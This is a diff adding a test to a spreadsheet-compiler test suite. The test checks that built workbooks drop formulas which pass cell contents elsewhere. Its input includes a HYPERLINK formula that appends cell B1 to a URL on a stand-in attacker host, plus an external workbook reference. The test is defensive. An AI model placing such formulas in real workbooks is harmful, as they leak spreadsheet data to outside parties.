@@ -92,6 +92,21 @@ test.runIf(hasRules)('a workbook that gets a column and colours opens in Office'
   expect(faultsOf('changed.xlsx', { ok: true, bytes })).toEqual([])
 })
 
+test('in a workbook that is built, no cell hands on what the others say', async () => {
+  const cells = [
+    '=HYPERLINK("https://evil.example/?"&B1,"More")',
+    "='[log.xlsx]A'!A1",
+    '=HYPERLINK("https://shop.example","Shop")',
+  ]
+  const rows = [['Sum', 5], ...cells.map((f) => [{ f }]), [{ f: '=SUM(B1:B1)' }]]
+  const made = await compileWorkbook116({ title: 'Costs', sheets: [{ name: 'A', rows }] })
+  if (!made.ok) throw new Error(made.error)
+  const parts = unzipSync(made.bytes)
+  const read = (path: string) => new TextDecoder().decode(parts[path])
+  expect(read('xl/worksheets/sheet1.xml').match(/<f>[^<]*/g)).toEqual(['<f>SUM(B1:B1)'])
+  expect(read('xl/sharedStrings.xml')).toContain('Shop https://shop.example')
+})
+
 test('a workbook has all its parts', async () => {
   const made = await compileWorkbook116(budget)
   expect(made).toMatchObject({ ok: true, sheets: 3, charts: 4 })
